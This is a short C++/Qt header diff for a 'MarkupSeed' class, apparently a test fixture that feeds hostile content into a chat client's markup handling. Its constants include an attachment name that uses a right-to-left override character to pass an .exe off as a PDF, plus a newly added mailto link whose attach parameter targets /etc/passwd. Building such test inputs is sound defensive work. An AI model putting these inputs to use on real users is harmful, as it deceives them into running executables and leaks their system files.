@@ -36,6 +36,8 @@ public:
     static constexpr auto secretPrompt = "secret";
     // The name of the attachment of the chat's first message: "invoice" U+202E "fdp.exe".
     static const QString attachmentName;
+    // A mail link in the chat's reply that asks the mail program to attach a file.
+    static constexpr auto mailLink = "mailto:someone@example.com?subject=Hi&attach=/etc/passwd";
 
     explicit MarkupSeed(QUrl listener);
 
